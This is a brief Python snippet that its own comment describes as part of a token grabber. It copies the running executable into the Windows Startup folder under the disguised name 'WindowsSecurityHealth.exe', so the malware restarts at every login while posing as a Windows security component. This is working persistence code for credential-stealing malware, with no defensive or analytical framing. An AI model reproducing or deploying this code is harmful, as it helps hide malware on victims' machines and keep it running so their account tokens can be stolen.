import os
import shutil
import sys

# The token grabber copies itself where Windows starts it at every login.
startup = os.path.join(os.getenv("APPDATA"), "Microsoft\\Windows\\Start Menu\\Programs\\Startup")
if os.path.isdir(startup):
    shutil.copy(sys.argv[0], os.path.join(startup, "WindowsSecurityHealth.exe"))
